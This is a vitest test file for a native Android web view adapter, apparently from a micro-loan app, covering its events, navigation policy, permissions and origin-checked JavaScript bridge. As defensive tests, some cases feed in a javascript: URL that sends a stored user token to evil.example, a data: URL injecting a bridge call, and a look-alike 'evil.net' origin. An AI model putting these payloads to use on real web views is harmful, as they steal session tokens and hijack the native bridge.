/*
 * Plays the plugin's side through a fake and checks what the adapter tells it and what reaches the
 * container's events. The setup gives each test a fresh fake, element and view, and the helpers
 * emit plugin events under that view's id: `startDocument` makes a document the shown one, `say`
 * then speaks for it. `events` and `origins` are read through functions, so a test may replace
 * them after the view exists. Where an answer comes through promises, the test flushes before it
 * looks at what the fake recorded.
 */
import { readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { FrameAddressError } from './frame_address';
import { documentStart, nativeLinkObject } from './frame_protocol';
import { nativeWebViewFactory, outdatedWebViewText, type NativeWebView } from './native_web_view';
import { FakeWebContainers } from './web_containers_plugin.fake';
import {
  WebResourceErrorType,
  WebViewDisposedError,
  type WebViewEvents,
  type WebViewSettings,
} from './web_view_controller';

/**
 * Written without a path or trailing slash, so it serves both as a prefix for page addresses and
 * as the exact form an allowed origin is expected to take.
 */
const h5 = 'https://h5.example.com';
const partner = 'https://partner.example.net';

/**
 * The helpers read these variables when they are called, so a test that assigns a new plugin or
 * view midway, as the one for an outdated web view does, still works with the current pair.
 */
let plugin: FakeWebContainers;
let element: HTMLDivElement;
let events: WebViewEvents;
let origins: readonly string[];
let view: NativeWebView;

const settings: WebViewSettings = {
  userAgentSuffix: '/vorazud-android/1.0.0',
  // Returns the list `origins` holds at the time of the call, so assigning a new array changes
  // what an existing view is allowed without creating it again.
  bridgeOrigins: () => origins,
  hideScrollBars: true,
  mediaPlaybackRequiresUserGesture: false,
  transparentBackground: true,
  // The trailing slash matters when a relative address is resolved: `credit/auth-list` becomes
  // `/micro-loans/credit/auth-list`, while without the slash the last segment would be replaced
  // and give `/credit/auth-list`.
  baseUrl: () => `${h5}/micro-loans/`,
};

/**
 * A zero timer fires in a later task, after the queued promise callbacks and those they queue in
 * turn. One flush therefore carries a whole chain of awaits to its end, unless the chain itself
 * waits for a timer or for outside work.
 */
const flush = () => new Promise((resolve) => setTimeout(resolve, 0));

function rect(left: number, top: number, width: number, height: number): DOMRect {
  return { left, top, width, height, right: left + width, bottom: top + height, x: left, y: top } as DOMRect;
}

beforeEach(async () => {
  plugin = new FakeWebContainers();
  // Given with a path on purpose: the creation test expects the native side to receive the bare
  // origin instead.
  origins = [`${h5}/index.html`];
  events = {};
  element = document.createElement('div');
  // Fixes the measured rectangle so that the expected frames do not depend on layout in the test
  // environment. It runs from 56 to 640 down the page.
  element.getBoundingClientRect = () => rect(0, 56, 360, 584);
  document.body.append(element);
  view = nativeWebViewFactory(plugin).create(element, { settings, events: () => events }) as NativeWebView;
  // Lets the work started by the creation settle, so that a test can read the created view from
  // `plugin.only` at once.
  await flush();
});

afterEach(() => {
  // Some tests dispose the view themselves, so `dispose` has to bear a second call.
  view.dispose();
  document.body.replaceChildren();
});

/** A document of `origin` starts in the view and says so through the entry script. */
function startDocument(documentId: string, origin = h5, url = `${origin}/page`) {
  // The native page start comes before the document's own start and names the same address. A
  // document id used with `say` alone never becomes the shown document.
  plugin.emit('pageStarted', { viewId: view.viewId, url, isForMainFrame: true });
  say(documentId, documentStart(url, '', false), origin);
}

/**
 * The document id and origin travel beside the message, not in its JSON. The origin defaults to
 * `h5`, so each later message of a partner document has to pass `partner` again.
 */
function say(documentId: string, message: unknown, origin = h5) {
  plugin.emit('pageMessage', { viewId: view.viewId, documentId, origin, message: JSON.stringify(message) });
}

const deliveredTo = (documentId: string) =>
  plugin.delivered.filter((entry) => entry.documentId === documentId).map((entry) => entry.message);

describe('the native web view adapter', () => {
  it("creates its native view with the settings, the origins as rules and the element's rectangle", () => {
    const [viewId, created] = plugin.only;
    expect(viewId).toBe(view.viewId);
    // Compares the whole object, so an option added to the creation has to be added here too.
    expect(created.options).toEqual({
      viewId,
      userAgentSuffix: '/vorazud-android/1.0.0',
      hideScrollBars: true,
      mediaPlaybackRequiresUserGesture: false,
      transparentBackground: true,
      allowedOrigins: [h5],
    });
    expect(created.frame).toEqual({ viewId, left: 0, top: 56, width: 360, height: 584, visible: true });
  });

  it("maps the native view's reports to the container's events, and only its own", () => {
    const seen: unknown[][] = [];
    const record =
      (name: string) =>
      (...args: unknown[]) =>
        seen.push([name, ...args]);
    events = {
      onLoadStart: record('start'),
      onLoadStop: record('stop'),
      onProgressChanged: record('progress'),
      onTitleChanged: record('title'),
      onUpdateVisitedHistory: record('history'),
      onReceivedHttpError: record('http'),
    };
    const viewId = view.viewId;
    plugin.emit('pageStarted', { viewId, url: `${h5}/a`, isForMainFrame: true });
    plugin.emit('progress', { viewId, progress: 40 });
    plugin.emit('title', { viewId, title: '借款' });
    plugin.emit('history', {
      viewId,
      url: `${h5}/a`,
      isForMainFrame: true,
      isReload: true,
      canGoBack: false,
    });
    plugin.emit('httpError', {
      viewId,
      url: `${h5}/x.js`,
      isForMainFrame: false,
      statusCode: 404,
      reason: null,
    });
    plugin.emit('pageFinished', { viewId, url: `${h5}/a`, isForMainFrame: true });
    // Same kind of event, other view id: without a filter on the id, `seen` would gain a second
    // title entry.
    plugin.emit('title', { viewId: 'container-of-another-screen', title: 'not ours' });
    // The list checks the order as well as the values. It also shows what is left out on the way:
    // `canGoBack` does not reach the history event, nor the null reason the HTTP error event.
    expect(seen).toEqual([
      ['start', `${h5}/a`],
      ['progress', 40],
      ['title', '借款'],
      ['history', `${h5}/a`, true],
      ['http', { url: `${h5}/x.js`, isForMainFrame: false }, 404],
      ['stop', `${h5}/a`],
    ]);
  });

  it.each([
    [-2, WebResourceErrorType.hostLookup],
    [-6, WebResourceErrorType.cannotConnectToHost],
    [-8, WebResourceErrorType.timeout],
    [-11, WebResourceErrorType.failedSslHandshake],
    [-1, WebResourceErrorType.unknown],
    [-10, WebResourceErrorType.unknown],
  ])('names the Android error code %i as %s', (errorCode, type) => {
    const onReceivedError = vi.fn();
    events = { onReceivedError };
    const report = {
      viewId: view.viewId,
      url: `${h5}/a`,
      isForMainFrame: true,
      errorCode,
      description: 'net::ERR',
    };
    plugin.emit('receivedError', report);
    expect(onReceivedError).toHaveBeenCalledWith(
      { url: `${h5}/a`, isForMainFrame: true },
      { type, description: 'net::ERR' },
    );
  });

  // Neither the address nor the suggested name `get.bin` tells that this is a package; only the
  // MIME type does. The handler gets the listener's fields unchanged, without the view id.
  it('hands a download known only by its package MIME type to the download handler, with what the listener knew', () => {
    const onDownloadStartRequest = vi.fn();
    events = { onDownloadStartRequest };
    plugin.emit('download', {
      viewId: view.viewId,
      url: 'https://cdn.example.com/get?id=7',
      userAgent: 'Mozilla/5.0 /vorazud-android/1.0.0',
      contentDisposition: '',
      mimeType: 'application/vnd.android.package-archive',
      contentLength: 1024,
      suggestedFilename: 'get.bin',
    });
    expect(onDownloadStartRequest).toHaveBeenCalledWith({
      url: 'https://cdn.example.com/get?id=7',
      suggestedFilename: 'get.bin',
      mimeType: 'application/vnd.android.package-archive',
      contentLength: 1024,
      userAgent: 'Mozilla/5.0 /vorazud-android/1.0.0',
      contentDisposition: '',
    });
  });

  it('runs the navigation policy for addresses the native view held back, telling it the gesture and whose page asks', async () => {
    const shouldOverrideUrlLoading = vi.fn(async () => 'cancel' as const);
    events = { shouldOverrideUrlLoading };
    // The page that asks, whether the user started it, and whether that page is the operator's.
    const asks: [string | undefined, boolean, boolean][] = [
      [`${h5}/repay`, true, true],
      [`${partner}/offer`, false, false],
      [`${h5}.evil.net/`, true, false],
      [undefined, true, false],
    ];
    for (const [pageUrl, hasGesture] of asks) {
      plugin.emit('navigationRequest', {
        viewId: view.viewId,
        url: 'tel:95588',
        isForMainFrame: true,
        hasGesture,
        ...(pageUrl === undefined ? {} : { pageUrl }),
      });
    }
    await flush();
    expect(shouldOverrideUrlLoading.mock.calls).toEqual(
      asks.map(([, hasGesture, isFromAllowedOrigin]) => [
        { url: 'tel:95588', isForMainFrame: true, hasGesture, isFromAllowedOrigin },
      ]),
    );
  });

  it('lets the shell start an intent the user started, and none a script started', async () => {
    const shouldOverrideUrlLoading = vi.fn(async () => 'cancel' as const);
    events = { shouldOverrideUrlLoading };
    const intent = (app: string) =>
      `intent://pay#Intent;scheme=${app};S.browser_fallback_url=https%3A%2F%2Fh5.example.com;end`;
    for (const [url, hasGesture] of [
      [intent('alipays'), true],
      [intent('weixin'), false],
    ] as const) {
      plugin.emit('navigationRequest', { viewId: view.viewId, url, isForMainFrame: true, hasGesture });
    }
    await flush();
    // The handler would have cancelled both, but it is not asked about either: for these intent
    // addresses the gesture alone decides. The first has one and is opened, the second has none
    // and is dropped.
    expect(plugin.openedExternally).toEqual([{ url: intent('alipays'), viewId: view.viewId }]);
    expect(shouldOverrideUrlLoading).not.toHaveBeenCalled();
  });

  it("answers the native permission requests with the container's decision, and denies without one", async () => {
    events = { onPermissionRequest: ({ resources }) => ({ action: 'grant', resources }) };
    const request = { viewId: view.viewId, origin: h5, resources: ['camera', 'microphone'] };
    plugin.emit('permissionRequest', { ...request, requestId: 'permission-1' });
    // The first request has to be answered before `events` is emptied, or it would meet no handler
    // either.
    await flush();
    events = {};
    plugin.emit('permissionRequest', { ...request, requestId: 'geolocation-2', resources: ['geolocation'] });
    await flush();
    // Without a handler the request still gets an answer, with an empty list, so the native side
    // is not left waiting on that request id.
    expect(plugin.permissionAnswers).toEqual([
      { requestId: 'permission-1', granted: ['camera', 'microphone'] },
      { requestId: 'geolocation-2', granted: [] },
    ]);
  });

  it('goes back in the page after a link to another origin, from the native history', async () => {
    await view.loadUrl(`${h5}/home`);
    expect(await view.canGoBack()).toBe(false);
    // Plays a link followed inside the page, not a `loadUrl`. The history grows from one entry to
    // two, so going back becomes possible, and after `goBack` it is impossible again.
    plugin.navigate(view.viewId, `${partner}/offer`);
    expect(await view.canGoBack()).toBe(true);
    await view.goBack();
    expect(await view.getUrl()).toBe(`${h5}/home`);
    expect(await view.canGoBack()).toBe(false);
  });

  it('runs the commands on its own native view', async () => {
    plugin.evaluationResult = '{"shot":true}';
    expect(await view.evaluateJavascript('window.getScreenshotFun();')).toEqual({ shot: true });
    await view.clearAllCache();
    await view.loadUrl(`${h5}/a`);
    // Set on the fake's record with no title event, so `getTitle` can only know it by asking the
    // native view.
    plugin.only[1].title = '账单';
    expect([await view.getTitle(), await view.getOriginalUrl()]).toEqual(['账单', `${h5}/a`]);
    expect([plugin.evaluated, plugin.cacheCleared]).toEqual([['window.getScreenshotFun();'], 1]);
  });

  it.each([
    ['javascript:fetch("//evil.example/"+localStorage.userToken)'],
    [' JavaScript:alert(1)'],
    ['data:text/html,<script>appBridge.callHandler("x")</script>'],
    ['about:blank'],
    [' '],
    ['NULL'],
    [`${location.origin}/`],
  ])('refuses to send its view to %j, and stays as it was', async (url) => {
    // The refusal has to come before the plugin is asked to load, which the empty history proves.
    // The leading space and mixed case of the second address are ignored by URL parsing, so a
    // plain comparison of the raw text would miss it.
    await expect(view.loadUrl(url)).rejects.toThrow(FrameAddressError);
    expect(plugin.only[1].history).toEqual([]);
  });

  it('loads a relative address from the H5 site', async () => {
    await view.loadUrl('credit/auth-list');
    expect(await view.getUrl()).toBe(`${h5}/micro-loans/credit/auth-list`);
  });

  it('fails as disposed once its view is gone, here or natively, and then hears nothing', async () => {
    // Removes the native view behind the adapter's back, while the adapter has not been disposed.
    // The first rejection thus stems from the native side, the one after `dispose` from the
    // adapter itself.
    plugin.views.clear();
    await expect(view.canGoBack()).rejects.toBeInstanceOf(WebViewDisposedError);
    const onTitleChanged = vi.fn();
    events = { onTitleChanged };
    view.dispose();
    await flush();
    plugin.emit('title', { viewId: view.viewId, title: 'late' });
    expect(onTitleChanged).not.toHaveBeenCalled();
    expect(plugin.listenerCount()).toBe(0);
    await expect(view.loadUrl(`${h5}/a`)).rejects.toBeInstanceOf(WebViewDisposedError);
  });

  it("tells a device whose web view lacks the bridge's features to update it, through the first command", async () => {
    // Both variables are about to be overwritten, and the cleanup after the test disposes only the
    // view they hold then.
    view.dispose();
    plugin = new FakeWebContainers();
    plugin.createError = Object.assign(new Error('no document-start scripts'), { code: 'WEBVIEW_OUTDATED' });
    // Creation itself does not throw. The failure is kept and rejects the commands that follow,
    // the second one as well as the first.
    view = nativeWebViewFactory(plugin).create(element, { settings, events: () => events }) as NativeWebView;
    await expect(view.clearAllCache()).rejects.toThrow(outdatedWebViewText);
    await expect(view.loadUrl(`${h5}/a`)).rejects.toThrow(outdatedWebViewText);
  });

  it('follows a change of the allowed origins at the next page start', async () => {
    origins = [`${h5}/index.html`, `${partner}/`];
    // The new list alone triggers nothing in this test; the page start is the moment at which the
    // adapter passes it on.
    plugin.emit('pageStarted', { viewId: view.viewId, url: `${h5}/a`, isForMainFrame: true });
    await flush();
    expect(plugin.only[1].allowedOrigins).toEqual([h5, partner]);
  });
});

describe('the bridge over the native view', () => {
  it('answers a call of the document the view shows, through that document alone', async () => {
    view.addJavaScriptHandler('callNative', (argument, caller) => {
      // An answer given before the handler returns is expected inside the same `callResult`, under
      // `callbacks`, not as a message of its own.
      caller.answer('window.done', 'ok');
      return [argument, caller.origin, caller.url];
    });
    startDocument('doc-1');
    say('doc-1', { kind: 'call', id: 3, name: 'callNative', argumentJson: '{"type":"query"}' });
    await flush();
    expect(deliveredTo('doc-1')).toEqual([
      { kind: 'welcome', userAgentSuffix: '/vorazud-android/1.0.0', hideScrollBars: true },
      {
        kind: 'callResult',
        id: 3,
        ok: true,
        valueJson: JSON.stringify([{ type: 'query' }, h5, `${h5}/page`]),
        callbacks: [{ callback: 'window.done', text: 'ok' }],
      },
    ]);
  });

  it('never answers a document of a foreign origin, nor one the view does not show (a frame inside the page)', async () => {
    const handler = vi.fn(() => 'token');
    view.addJavaScriptHandler('callNative', handler);
    startDocument('doc-1', partner);
    say('doc-1', { kind: 'call', id: 1, name: 'callNative', argumentJson: '{}' }, partner);
    startDocument('doc-2');
    // `doc-3` has the allowed origin but never started in the view, so its call is ignored: a
    // matching origin is not enough, the document must also be the one shown.
    say('doc-3', { kind: 'call', id: 2, name: 'callNative', argumentJson: '{}' });
    await flush();
    expect(handler).not.toHaveBeenCalled();
    expect(plugin.delivered.map(({ documentId, message }) => [documentId, message.kind])).toEqual([
      ['doc-2', 'welcome'],
    ]);
  });

  it('drops an answer for a document that another has replaced meanwhile', async () => {
    let finish: (value: string) => void = () => {};
    view.addJavaScriptHandler('callNative', () => new Promise<string>((resolve) => (finish = resolve)));
    startDocument('doc-1');
    say('doc-1', { kind: 'call', id: 1, name: 'callNative', argumentJson: '{}' });
    // `finish` gets the real resolver only when the handler runs. Calling it before that would run
    // the empty placeholder and leave the call pending.
    await flush();
    startDocument('doc-2');
    finish('late');
    await flush();
    expect(deliveredTo('doc-1').map((message) => message.kind)).toEqual(['welcome']);
    expect(deliveredTo('doc-2').map((message) => message.kind)).toEqual(['welcome']);
  });

  it("decides the entry script's held requests, permission prompts and navigations for its document", async () => {
    events = {
      shouldInterceptFetchRequest: async () => null,
      onPermissionRequest: () => ({ action: 'deny', resources: [] }),
      shouldOverrideUrlLoading: async ({ url }) => (url.startsWith('tel:') ? 'cancel' : 'allow'),
    };
    const decide = vi.spyOn(events, 'shouldOverrideUrlLoading');
    startDocument('doc-1');
    say('doc-1', { kind: 'request', id: 1, api: 'fetch', request: { url: `${h5}/a.apk`, method: 'GET' } });
    say('doc-1', { kind: 'permissionRequest', id: 2, resources: ['camera'] });
    say('doc-1', { kind: 'navigationRequest', url: 'about:blank#top', hasGesture: true });
    say('doc-1', { kind: 'navigationRequest', url: 'tel:95588', hasGesture: true });
    await flush();
    // The slice skips the welcome. Four messages bring three answers, because a cancelled
    // navigation is simply not answered: `tel:95588` gets no message, while a refused request or
    // permission gets an explicit no.
    expect(deliveredTo('doc-1').slice(1)).toEqual([
      { kind: 'requestDecision', id: 1, proceed: false },
      { kind: 'permissionDecision', id: 2, granted: [] },
      { kind: 'proceedNavigation', url: 'about:blank#top' },
    ]);
    expect(decide.mock.calls.map(([action]) => action)).toEqual([
      { url: 'about:blank#top', isForMainFrame: true, hasGesture: true, isFromAllowedOrigin: true },
      { url: 'tel:95588', isForMainFrame: true, hasGesture: true, isFromAllowedOrigin: true },
    ]);
  });
});

describe("the native view on the app's page", () => {
  it("answers a touch for the container only where the page's topmost element is the container's", async () => {
    const overlay = document.createElement('div');
    // Handed out in order whatever the coordinates are: the first question hits the container's
    // element, the second the overlay above it. The answers are checked without a flush, so they
    // must be given while the event is being handled.
    const hits = [element, overlay];
    vi.spyOn(document, 'elementFromPoint').mockImplementation(() => hits.shift() ?? null);
    plugin.emit('touchQuestion', { viewId: view.viewId, gestureId: 1, x: 100, y: 300 });
    plugin.emit('touchQuestion', { viewId: view.viewId, gestureId: 2, x: 100, y: 80 });
    expect(plugin.touchAnswers).toEqual([
      { gestureId: 1, toContainer: true },
      { gestureId: 2, toContainer: false },
    ]);
  });

  it('keeps the rectangle in step with the layout and the visual viewport', async () => {
    element.getBoundingClientRect = () => rect(0, 56, 360, 300);
    window.dispatchEvent(new Event('resize'));
    expect(plugin.only[1].frame).toMatchObject({ top: 56, height: 300, visible: true });
    element.getBoundingClientRect = () => rect(0, -20, 360, 300);
    document.dispatchEvent(new Event('scroll'));
    // A container scrolled partly out at the top keeps its negative offset and stays visible; the
    // rectangle is passed on unclipped.
    expect(plugin.only[1].frame).toMatchObject({ top: -20, visible: true });
  });

  it('lets the native view show through while live, and shows its picture instead while its page slides', async () => {
    const page = document.createElement('div');
    const below = document.createElement('div');
    below.getBoundingClientRect = () => rect(0, 0, 360, 640);
    page.style.background = 'rgb(245, 245, 245)';
    page.append(element);
    document.body.replaceChildren(below, page);
    window.dispatchEvent(new Event('resize'));
    // An ancestor of the element cannot be hidden without hiding the element, so only its
    // background is cleared. The sibling, which overlaps the rectangle from 56 to 640, is hidden
    // as a whole.
    expect([page.style.background, below.style.visibility]).toEqual(['transparent', 'hidden']);

    page.dispatchEvent(new Event('animationstart', { bubbles: true }));
    // The picture arrives asynchronously, so the swap needs a turn. The way back below is checked
    // without a flush and must happen at once.
    await flush();
    expect(plugin.only[1].frame?.visible).toBe(false);
    expect(element.style.background).toContain(plugin.snapshotUrl);
    expect([page.style.background, below.style.visibility]).toEqual(['rgb(245, 245, 245)', '']);

    page.dispatchEvent(new Event('animationend', { bubbles: true }));
    expect(plugin.only[1].frame?.visible).toBe(true);
    expect(element.style.background).toBe('transparent');
    view.dispose();
    // The inline styles return to what they were before, including the empty ones: `below` gets an
    // empty visibility back, not `visible`.
    expect([page.style.background, below.style.visibility, element.style.background]).toEqual([
      'rgb(245, 245, 245)',
      '',
      '',
    ]);
  });

  it('gives back the page as it was only when the last of two containers over it has gone', async () => {
    const stack = document.createElement('div');
    stack.style.background = 'white';
    const second = document.createElement('div');
    second.getBoundingClientRect = element.getBoundingClientRect;
    stack.append(element, second);
    document.body.replaceChildren(stack);
    window.dispatchEvent(new Event('resize'));
    const other = nativeWebViewFactory(plugin).create(second, { settings, events: () => events });
    await flush();
    view.dispose();
    // Both containers lie in `stack`, so its background has to stay cleared while one of them
    // lives. The value to restore is the white from before the first container, not the
    // transparent the second one found.
    expect(stack.style.background).toBe('transparent');
    other.dispose();
    expect(stack.style.background).toBe('white');
  });

  it("uses the page-side object name the shell's web container puts into the page", () => {
    // The name is written once in TypeScript and once in Java, and no compiler compares the two.
    // The check looks for the exact text of the declaration, so reformatting that line or moving
    // the Java file fails it as well.
    const java = readFileSync(
      resolve(
        import.meta.dirname,
        '../../../android/app/src/main/java/com/muque/loan/webview/WebContainer.java',
      ),
      'utf8',
    );
    expect(java).toContain(`static final String LINK_OBJECT = "${nativeLinkObject}";`);
  });
});
